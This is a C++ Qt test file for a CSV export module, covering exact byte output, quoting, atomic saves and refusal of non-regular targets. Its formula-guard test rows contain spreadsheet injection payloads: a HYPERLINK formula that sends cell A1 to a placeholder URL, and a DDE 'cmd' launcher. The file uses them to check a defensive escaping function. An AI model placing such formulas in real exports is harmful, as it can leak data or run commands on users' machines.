/*
 * Tests that results are written as exact CSV bytes, and that a save either fully replaces a
 * regular file or leaves the target and its folder as they were. Rows go from a KeywordTableModel
 * through writeCsv, writeResults or saveCsvFile into a QBuffer, a short-writing device or a real
 * file. Each failure case checks the returned error and also lists the folder, to show that no
 * scratch file was left behind. The file-size test changes a process-wide limit and the SIGXFSZ
 * handler, and a scope guard restores both before any check runs.
 */
#include "NonRegularFiles.h"
#include "TestBytes.h"
#include "TestSupport.h"

#include "table/CsvExport.h"
#include "table/KeywordTableModel.h"
#include "table/Sorting.h"
#include "table/TableJob.h"

#include <QAbstractItemModelTester>
#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QTest>

#include <csignal>
#include <sys/resource.h>

using namespace zanthe;
using zanthe::test::fileBytes;
using zanthe::test::Special;

namespace {

// The six fixed and built-in columns, each quoted and the line ended by CRLF, as csvLine writes
// them; tests append row lines to this to build the expected bytes.
const QByteArray Header = "\"No\",\"Keywords\",\"Searches\",\"Google\",\"Yahoo\",\"Msn\"\r\n";

// A device that takes only so many bytes and then writes short, as a full
// disk does.
class ShortDevice final : public QIODevice {
public:
    // The device opens itself write-only, so writeCsv can take it without the caller opening it
    // first.
    explicit ShortDevice(qint64 room)
        : m_room(room)
    {
        open(WriteOnly);
    }
    QByteArray taken;

protected:
    // Reading is not supported; -1 reports an error to QIODevice.
    qint64 readData(char*, qint64) override { return -1; }
    // Takes what still fits and reports only that count, e.g. with room 10 a 30-byte write returns
    // 10 and every later write returns 0.
    qint64 writeData(const char* data, qint64 len) override
    {
        const qint64 n = qMin(len, m_room - taken.size());
        taken.append(data, n);
        return n;
    }

private:
    // Total bytes the device accepts over its whole life, not per write.
    qint64 m_room;
};

} // namespace

// QtTest runs these slots in declaration order, so the tests that compare m_dir's whole listing
// with {"results.csv"} run before shortWriteKeepsTheOldFile adds kept.csv to the same folder.
class TestCsvExport final : public QObject {
    Q_OBJECT
    QTemporaryDir m_dir;

private slots:
    // The guard against formulas in the spreadsheet forms: a leading
    // apostrophe before what a spreadsheet would run, and one more before
    // apostrophes that lead to such a character, so that it undoes exactly.
    void formulaGuard_data()
    {
        QTest::addColumn<QByteArray>("cell");
        QTest::addColumn<QByteArray>("guarded");
        QTest::newRow("formula") << QByteArray("=HYPERLINK(\"http://x\"&A1,\"click\")")
                                 << QByteArray("'=HYPERLINK(\"http://x\"&A1,\"click\")");
        QTest::newRow("plus") << QByteArray("+1+cmd|' /C calc'!A0")
                              << QByteArray("'+1+cmd|' /C calc'!A0");
        QTest::newRow("minus") << QByteArray("-2+3") << QByteArray("'-2+3");
        QTest::newRow("at") << QByteArray("@SUM(1,2)") << QByteArray("'@SUM(1,2)");
        QTest::newRow("tab") << QByteArray("\t=1") << QByteArray("'\t=1");
        QTest::newRow("carriage return") << QByteArray("\r=1") << QByteArray("'\r=1");
        // An existing leading apostrophe before a formula character gets one more, so unguarding
        // strips exactly one and gives back the original cell.
        QTest::newRow("guard already there") << QByteArray("'=1") << QByteArray("''=1");
        // Two apostrophes lead to '-', a formula character, so a third is added in front.
        QTest::newRow("two before a formula") << QByteArray("''-1") << QByteArray("'''-1");
        QTest::newRow("apostrophe before text") << QByteArray("'golf") << QByteArray("'golf");
        // No formula character follows the apostrophes, so nothing is added and nothing may be
        // stripped on the way back.
        QTest::newRow("apostrophes only") << QByteArray("''") << QByteArray("''");
        QTest::newRow("inside") << QByteArray("a=b") << QByteArray("a=b");
        QTest::newRow("blank first") << QByteArray(" =1") << QByteArray(" =1");
        // Only tab and carriage return are guarded as leading characters; a line feed or a blank
        // first is left alone.
        QTest::newRow("line feed first") << QByteArray("\n=1") << QByteArray("\n=1");
        QTest::newRow("count") << QByteArray("1,234") << QByteArray("1,234");
        QTest::newRow("empty") << QByteArray() << QByteArray();
    }
    void formulaGuard()
    {
        QFETCH(QByteArray, cell);
        QFETCH(QByteArray, guarded);
        // Each pair is checked in both directions, so every row also proves that unguardFormula
        // inverts guardFormula.
        QCOMPARE(guardFormula(cell), guarded);
        QCOMPARE(unguardFormula(guarded), cell);
    }

    void lineFormat_data()
    {
        QTest::addColumn<QByteArrayList>("fields");
        QTest::addColumn<QByteArray>("line");
        // Every field is quoted, so a grouped count such as 1,234 stays one field.
        QTest::newRow("counts stay one field")
            << QByteArrayList{"1", "golf clubs", "1,234", "", "", ""}
            << QByteArray("\"1\",\"golf clubs\",\"1,234\",\"\",\"\",\"\"\r\n");
        QTest::newRow("quotes doubled")
            << QByteArrayList{"say \"hi\"", "\""} << QByteArray("\"say \"\"hi\"\"\",\"\"\"\"\r\n");
        // Bytes are written as held, with no re-encoding, and a CRLF inside a quoted field stays
        // in that field.
        QTest::newRow("bytes as held")
            << QByteArrayList{"caf\xe9", "a\r\nb"} << QByteArray("\"caf\xe9\",\"a\r\nb\"\r\n");
        QTest::newRow("one field") << QByteArrayList{"x"} << QByteArray("\"x\"\r\n");
    }

    void lineFormat()
    {
        QFETCH(QByteArrayList, fields);
        QFETCH(QByteArray, line);
        QCOMPARE(csvLine(fields), line);
    }

    void wholeFileInDisplayOrder()
    {
        KeywordTableModel m;
        QAbstractItemModelTester tester(&m, QAbstractItemModelTester::FailureReportingMode::QtTest);
        m.appendRow("1", {"golf clubs", "1,234", "", "", ""});
        m.appendRow("2", {"the \"best\" golf", "56,000", "3,450,000,000", "12", "x"});
        m.appendRow("7", {"soccer", "950", "", "", ""});
        // The first row is checked; the expected output shows no trace of it.
        m.setChecked(0, true); // check marks do not matter
        // The written order 56,000, then 1,234, then 950 is numeric, largest first; comparing the
        // counts as text would put 950 first.
        sortTable(m, KeywordTableModel::Searches, false);

        QBuffer buffer;
        buffer.open(QIODevice::WriteOnly);
        const CsvWriteResult result = writeCsv(&buffer, m);
        QVERIFY2(result.ok, qPrintable(result.error));
        QCOMPARE(buffer.data(),
                 Header +
                     "\"2\",\"the \"\"best\"\" golf\",\"56,000\",\"3,450,000,000\",\"12\",\"x\"\r\n"
                     "\"1\",\"golf clubs\",\"1,234\",\"\",\"\",\"\"\r\n"
                     "\"7\",\"soccer\",\"950\",\"\",\"\",\"\"\r\n");
    }

    void blocksHoldTheSameBytesAsLines()
    {
        // Rows written in large blocks: the bytes are exactly csvLine's, also
        // for text captions, quotes at the edges and a field larger than a
        // block, and across block boundaries.
        KeywordTableModel m;
        // A 3 MiB field is larger than one write block, so the writer must handle a single field
        // that spans blocks; its quotes at both edges double on output.
        QByteArray huge(3 * 1024 * 1024, 'x');
        huge[0] = '"';
        huge[huge.size() - 1] = '"';
        const QList<zanthe::KeywordRow> rows{
            {"abc", {"\"", "\"\"", "a\"", "\"a", ""}, false},
            {"012", {huge, "1", "", "", "z"}, false},
            {"-5", {"", "", "", "", ""}, false},
            {"9223372036854775807", {"caf\xc3\xa9", "", "", "", ""}, false}};
        QByteArray expected = Header;
        // Repeat 0 adds all four rows and each of the other 2999 repeats adds three, giving 9001
        // rows across many block boundaries.
        for (int repeat = 0; repeat < 3000; ++repeat) {
            for (const zanthe::KeywordRow& r : rows) {
                if (repeat > 0 && r.caption == "012")
                    continue; // the huge row once
                m.appendRow(r.caption, r.texts);
                expected += zanthe::csvLine(
                    {r.caption, r.texts[0], r.texts[1], r.texts[2], r.texts[3], r.texts[4]});
            }
        }
        QBuffer buffer;
        buffer.open(QIODevice::WriteOnly);
        const CsvWriteResult result = writeCsv(&buffer, m);
        QVERIFY2(result.ok, qPrintable(result.error));
        QVERIFY(buffer.data() == expected);
    }

    void shortWriteFails()
    {
        KeywordTableModel m;
        for (int i = 1; i <= 5000; ++i)
            m.appendRow(QByteArray::number(i),
                        {"keyword " + QByteArray::number(i), {}, {}, {}, {}});
        // With room 10 the write fails inside the header; with 100,000 it fails partway through
        // the roughly 30-byte rows of 5000 keywords.
        for (qint64 room : {qint64(10), qint64(100'000)}) {
            ShortDevice device(room);
            const CsvWriteResult result = writeCsv(&device, m);
            QVERIFY(!result.ok);
            QVERIFY(!result.error.isEmpty());
        }
    }

    void saveReplacesWithoutQuestion()
    {
        const QString path = m_dir.filePath("results.csv");
        {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            // The old file is longer than the new one, so the exact byte comparison below also
            // shows that it was truncated and not partly overwritten.
            old.write("an older and much longer file than the new one will be\r\n");
        }
        KeywordTableModel m;
        m.appendRow("1", {"golf", {}, {}, {}, {}});
        const CsvWriteResult result = saveCsvFile(path, m);
        QVERIFY2(result.ok, qPrintable(result.error));
        QCOMPARE(fileBytes(path), Header + "\"1\",\"golf\",\"\",\"\",\"\",\"\"\r\n");
        // Only the target remains, so any scratch file used for the save was removed.
        QCOMPARE(QDir(m_dir.path()).entryList(QDir::Files), QStringList{"results.csv"});
    }

    // A save from a copy of the rows, stopped between blocks: the target
    // keeps what it had and no scratch file is left; not stopped, it writes
    // what the table's own save writes and tells how far it got.
    void stoppedSaveLeavesTheTarget_data()
    {
        QTest::addColumn<int>("form");
        QTest::newRow("csv") << int(ResultsForm::Csv);
        QTest::newRow("excel") << int(ResultsForm::ExcelCsv);
        QTest::newRow("tab-separated") << int(ResultsForm::TabSeparated);
    }
    void stoppedSaveLeavesTheTarget()
    {
        QFETCH(int, form);
        const QString path = m_dir.filePath("results.csv");
        {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("kept\r\n");
        }
        KeywordTableModel m;
        std::vector<KeywordRow> rows(200000); // several blocks
        for (size_t i = 0; i < rows.size(); ++i) {
            rows[i].caption = QByteArray::number(qulonglong(i + 1));
            // Every keyword opens with '=', so the spreadsheet forms guard every row and the three
            // forms write different bytes.
            rows[i].texts[0] = "=keyword " + QByteArray::number(qulonglong(i));
        }
        m.appendRows(std::move(rows));
        JobControl control;
        // The stop is requested before the save begins, so it ends at the first check between
        // blocks without touching the target.
        control.requestStop();
        const CsvWriteResult stopped =
            saveCsvFile(path, m.columns(), m.rows(), ResultsForm(form), nullptr, &control);
        QVERIFY(!stopped.ok);
        QVERIFY(stopped.stopped);
        QCOMPARE(fileBytes(path), QByteArray("kept\r\n"));
        QCOMPARE(QDir(m_dir.path()).entryList(QDir::Files), QStringList{"results.csv"});

        JobControl going;
        // Saving from a copy of the row store must give the same bytes as the model's own
        // writeResults, and the progress counters must reach the full 200000.
        const RowStore copy = m.rows();
        QVERIFY(saveCsvFile(path, m.columns(), copy, ResultsForm(form), nullptr, &going).ok);
        QCOMPARE(going.done(), qint64(200000));
        QCOMPARE(going.total(), qint64(200000));
        QBuffer same;
        same.open(QIODevice::WriteOnly);
        QVERIFY(writeResults(&same, m, ResultsForm(form)).ok);
        QCOMPARE(fileBytes(path), same.data());
    }

    void saveIntoFolderThatCannotBeWritten_data()
    {
        QTest::addColumn<QString>("relativePath");
        // Running as root, a read-only folder would still be writable; these
        // fail for everyone.
        QTest::newRow("parent is a file") << QString("plain-file/results.csv");
        QTest::newRow("missing folders") << QString("no/such/folder/results.csv");
    }

    void saveIntoFolderThatCannotBeWritten()
    {
        QFETCH(QString, relativePath);
        QTemporaryDir dir;
        {
            QFile plain(dir.filePath("plain-file"));
            QVERIFY(plain.open(QIODevice::WriteOnly));
        }
        KeywordTableModel m;
        m.appendRow("1", {"golf", {}, {}, {}, {}});
        // Neither path can be created: one needs a folder where a regular file stands, the other
        // needs folders that do not exist.
        const CsvWriteResult result = saveCsvFile(dir.filePath(relativePath), m);
        QVERIFY(!result.ok);
        QVERIFY(!result.error.isEmpty());
        // Nothing is created besides the file made for the first case.
        QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot),
                 QStringList{"plain-file"});
    }

    // Only a regular file or a new name is saved to. Anything else is
    // refused before a byte is written, with a clause naming what it is, and
    // stays what it was (a save file would have taken its place).
    void saveOnlyToFiles_data()
    {
        QTest::addColumn<int>("kind");
        QTest::addColumn<QString>("says");
        QTest::newRow("FIFO") << int(Special::Fifo) << "it is a named pipe (FIFO)";
        QTest::newRow("device") << int(Special::Device) << "it is a device";
        QTest::newRow("link to a device") << int(Special::LinkToDevice) << "it is a device";
        QTest::newRow("link to a FIFO") << int(Special::LinkToFifo) << "it is a named pipe (FIFO)";
        QTest::newRow("socket") << int(Special::Socket) << "it is a socket";
        QTest::newRow("folder") << int(Special::Folder) << "it is a folder";
    }
    void saveOnlyToFiles()
    {
        QFETCH(int, kind);
        QFETCH(QString, says);
        QTemporaryDir dir;
        const QString path = test::makeSpecial(QDir(dir.path()), "results.csv", Special(kind));
        // makeSpecial returns an empty path when the node cannot be made, so that kind is skipped
        // rather than failed.
        if (path.isEmpty())
            QSKIP("this node cannot be made here (a device node needs root)");
        const unsigned type = test::nodeType(path);
        const QStringList before =
            QDir(dir.path()).entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot);
        KeywordTableModel m;
        m.appendRow("1", {"golf", {}, {}, {}, {}});

        // saveTargetProblem returns the same message that saveCsvFile fails with, so the target
        // can be checked before a save is started.
        QCOMPARE(saveTargetProblem(path), saveCsvFile(path, m).error);
        const CsvWriteResult result = saveCsvFile(path, m, ResultsForm::ExcelCsv);
        QVERIFY(!result.ok);
        QVERIFY2(result.error.startsWith(says), qPrintable(result.error));
        QVERIFY2(result.error.endsWith("results are saved only to a regular file or a new name"),
                 qPrintable(result.error));
        // The node keeps its type, so it was neither replaced nor written through.
        QCOMPARE(test::nodeType(path), type);
        QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::System | QDir::NoDotAndDotDot),
                 before);
        // A regular file and a new name are what saves are for.
        QVERIFY(saveTargetProblem(dir.filePath("new.csv")).isEmpty());
        QVERIFY(saveCsvFile(dir.filePath("new.csv"), m).ok);
        QVERIFY(saveTargetProblem(dir.filePath("new.csv")).isEmpty());
    }

    void shortWriteKeepsTheOldFile()
    {
        // A file-size limit makes the kernel write short and then refuse,
        // like a disk that fills up half-way through.
        const QString path = m_dir.filePath("kept.csv");
        const QByteArray good = Header + "\"1\",\"good\",\"\",\"\",\"\",\"\"\r\n";
        {
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly));
            QCOMPARE(f.write(good), good.size());
        }
        KeywordTableModel m;
        for (int i = 1; i <= 20000; ++i)
            m.appendRow(QByteArray::number(i),
                        {"keyword " + QByteArray::number(i), {}, {}, {}, {}});

        // The old limit is kept so it can be put back after the save.
        rlimit saved{};
        QCOMPARE(getrlimit(RLIMIT_FSIZE, &saved), 0);
        // With SIGXFSZ ignored, a write past the limit fails with an error instead of killing the
        // test process.
        const auto oldHandler = std::signal(SIGXFSZ, SIG_IGN);
        rlimit small = saved;
        // A 100,000-byte cap is reached partway through the 20000 rows, so the kernel writes short
        // and then refuses.
        small.rlim_cur = 100'000;
        QCOMPARE(setrlimit(RLIMIT_FSIZE, &small), 0);
        CsvWriteResult result;
        {
            // The limit and the handler are restored when this block ends, before the checks below
            // can return early.
            auto restore = qScopeGuard([&] {
                setrlimit(RLIMIT_FSIZE, &saved);
                std::signal(SIGXFSZ, oldHandler);
            });
            result = saveCsvFile(path, m);
        }
        QVERIFY(!result.ok);
        QVERIFY(!result.error.isEmpty());
        QCOMPARE(fileBytes(path), good);
        // The pattern matches any scratch file named after the target, so the listing shows that
        // none was left.
        QCOMPARE(QDir(m_dir.path()).entryList({"kept.csv*"}, QDir::Files), QStringList{"kept.csv"});
    }
};

ZANTHE_TEST(TestCsvExport)
#include "tst_csvexport.moc"
